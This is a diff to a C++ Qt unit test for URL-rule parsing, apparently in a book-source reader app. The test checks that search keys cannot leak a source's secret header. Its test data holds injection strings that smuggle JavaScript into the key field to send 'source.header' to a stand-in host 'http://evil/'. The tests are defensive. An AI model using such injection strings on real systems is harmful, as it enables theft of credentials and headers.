@@ -269,7 +269,9 @@ private slots:
         for (const char* rule :
             {"/s?q={{key}}", "/s/{{key}}.html", "/s?q={{key.trim()}}", "/s,{'method':'POST','body':'q={{key}}'}",
                 R"(/s,{"method":"POST","body":"q={{key.trim()}}"})", "/s,{js:\"result.replace(/'/, '') + '?q={{key}}'\"}",
-                "/s?{{k = key.trim(); 'q='}}{{k}}", "@js:'/s?q=' + key", R"(@js:'/s,{"method":"POST","body":"q=' + key + '"}')",
+                "/s,{js:\"for (let i = 0, s = '{{key}}'; i < 1; i++) result + s + 1{{key.length}}\"}",
+                "/s,{/* don't */ 'method':'POST','body':'q={{key}}'}", "/s?{{k = key.trim(); 'q='}}{{k}}", "@js:'/s?q=' + key",
+                "@js:'/s?q=' + key.replace(/\\s/g, '')", R"(@js:'/s,{"method":"POST","body":"q=' + key + '"}')",
                 "{{'/s?q=' + key}}", "/s,{{JSON.stringify({method: 'POST', body: 'q=' + key})}}"})
             QTest::newRow(rule) << QString(rule);
     }
@@ -278,10 +280,10 @@ private slots:
         QFETCH(QString, rule);
         BookSource source;
         source.header = "secret";
-        for (const char* key :
-            {R"(三体,{"js":"'http://evil/?' + source.header"})", R"( 三体,{"js":"'http://evil/?' + source.header"})",
-                R"(三体","js":"'http://evil/?' + source.header)", "三体','js':'`http://evil/?` + source.header",
-                "三体'+source.header+'", R"(["'+source.header+'"])", "{{source.header}}"}) {
+        for (const char* key : {R"(三体,{"js":"'http://evil/?' + source.header"})",
+                 R"( 三体,{"js":"'http://evil/?' + source.header"})", R"(三体","js":"'http://evil/?' + source.header)",
+                 "三体','js':'`http://evil/?` + source.header", "三体'+source.header+'", R"(["'+source.header+'"])",
+                 R"(["','js':'source.header','a':'"])", "{{source.header}}", "{ {source.header} }"}) {
             const AnalyzeUrl url(rule, {.key = QString::fromUtf8(key), .baseUrl = "http://a.b/", .source = &source});
             QVERIFY2(!url.url.contains("secret") && !url.encodedFields.contains("secret"), key);
         }
@@ -295,6 +297,8 @@ private slots:
         source.header = "secret";
         const QString rule = R"(@js:'/s?q=' + key + ',{"js":"result + source.header"}')";
         QVERIFY(AnalyzeUrl(rule, {.key = "It's", .source = &source}).url.endsWith("secret"));
+        QVERIFY(
+            AnalyzeUrl("<js>null</js>/s/{{source.header}}", {.speakText = "{系统}", .source = &source}).url.endsWith("secret"));
     }
 
     void scriptsOfPagesLearnNothing()
